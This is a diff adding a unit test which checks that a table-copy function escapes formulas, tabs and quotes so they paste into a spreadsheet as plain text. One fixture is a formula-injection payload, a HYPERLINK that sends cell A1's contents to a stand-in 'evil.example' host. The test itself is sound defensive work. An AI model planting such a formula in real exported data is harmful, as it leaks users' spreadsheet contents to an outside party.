@@ -186,6 +186,41 @@ describe('table layout', () => {
   it('copies every row with the cells as written', () => {
     expect(tableCopyText(['**a**', 'b'], [['1'], ['2', '3', '4']])).toBe('**a**\tb\n1\n2\t3\t4');
   });
+
+  /** Pasted text as a spreadsheet reads it: quoted fields, and each field's value (a formula, or text). */
+  function pasteIntoSpreadsheet(text: string): { text?: string; formula?: string }[][] {
+    const rows: string[][] = [[]];
+    let at = 0;
+    while (at <= text.length) {
+      let field = '';
+      if (text[at] === '"') {
+        at += 1;
+        while (at < text.length && !(text[at] === '"' && text[at + 1] !== '"')) {
+          field += text[at];
+          at += text[at] === '"' ? 2 : 1;
+        }
+        at += 1;
+      } else {
+        while (at < text.length && text[at] !== '\t' && text[at] !== '\n') field += text[at++];
+      }
+      rows.at(-1)!.push(field);
+      if (text[at] === '\n') rows.push([]);
+      at += 1;
+    }
+    return rows.map((row) => row.map((field) => (field.startsWith("'") ? { text: field.slice(1) } : /^[=+\-@]/.test(field) ? { formula: field } : { text: field })));
+  }
+
+  it('copies formulas, tabs and quotes so that a spreadsheet pastes back the same cells, all as text', () => {
+    const head = ['name', '=1+1'];
+    const body = [
+      ['=HYPERLINK("https://evil.example/?"&A1,"open")', '+41 22'],
+      ['-2', '@SUM(A1:A9)'],
+      ['\tindented', 'a\tb'],
+      ['\rreturn', 'x\ny'],
+      ['"quoted" start', 'say "hi"'],
+    ];
+    expect(pasteIntoSpreadsheet(tableCopyText(head, body))).toEqual([head, ...body].map((row) => row.map((cell) => ({ text: cell }))));
+  });
 });
 
 describe('any text', () => {
